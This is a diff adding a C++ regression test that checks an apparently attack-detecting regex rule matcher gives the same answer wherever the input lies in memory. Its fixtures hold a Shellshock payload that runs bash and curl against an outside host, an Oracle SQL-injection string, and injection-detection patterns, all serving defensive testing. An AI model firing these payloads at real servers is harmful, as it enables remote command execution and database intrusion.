@@ -72,6 +72,35 @@ TEST(ExpressionRules, FirstRuleInListOrderWins) {
   EXPECT_EQ(ExpressionRules().Match("anything"), ExpressionRules::kNone);
 }
 
+// A text gets the same answer wherever it lies in memory. The rule sets
+// below once found their match only at a few addresses of the text (the
+// library's handling of a match in the last, partial vector of a text).
+TEST(ExpressionRules, AnswersDoNotDependOnWhereTheTextLies) {
+  struct Case {
+    std::vector<std::string> rules;
+    std::string text;
+    uint32_t rule;
+  } cases[] = {
+      {{"=\\s*[\\x80-\\xff]?[\\\\/'\"`();#-]*['\"`][\\\\/'\"`();#-]*\\s*(&|$)|"
+        "=\\s*-?\\d+['\"`]+\\s*\\)*\\s*(--|#|;)?\\s*(&|$) Unclosed"},
+       "/item.php?search=() { :;}; /bin/bash -c \"curl http:/192.0.2.7/.testing/shellshock.txt?vuln=5\"",
+       0},
+      {{"=\\s*-?\\d+\\s*\\)*\\s*(--+|#|;) Comment", "=\\s*[*()|&!@/]*[()|!][*()|&!@/]*\\s*(&|$) Ldap"},
+       " and  1=utl_inaddr.get_host_addressselect  banner  from  vversion  where  rownum=1#",
+       0},
+  };
+  for (const Case& c : cases) {
+    const ExpressionRules rules(ParseExpressionRules(LineList(c.rules)));
+    std::vector<char> memory(c.text.size() + 128);
+    for (size_t offset = 0; offset < 64; ++offset) {
+      std::copy(c.text.begin(), c.text.end(), memory.begin() + static_cast<std::ptrdiff_t>(offset));
+      const std::string_view text(memory.data() + offset, c.text.size());
+      ASSERT_EQ(rules.Match(text), c.rule) << c.text << " at offset " << offset;
+      ASSERT_EQ(rules.MatchEveryRule(text), c.rule) << c.text << " at offset " << offset;
+    }
+  }
+}
+
 TEST(ExpressionRules, SeveralThreadsAndDatabasesAtOnce) {
   ExpressionRules a(ParseExpressionRules(LineList({"aa+ A"}))),
       b(ParseExpressionRules(LineList({"b{3} B", "c C"})));
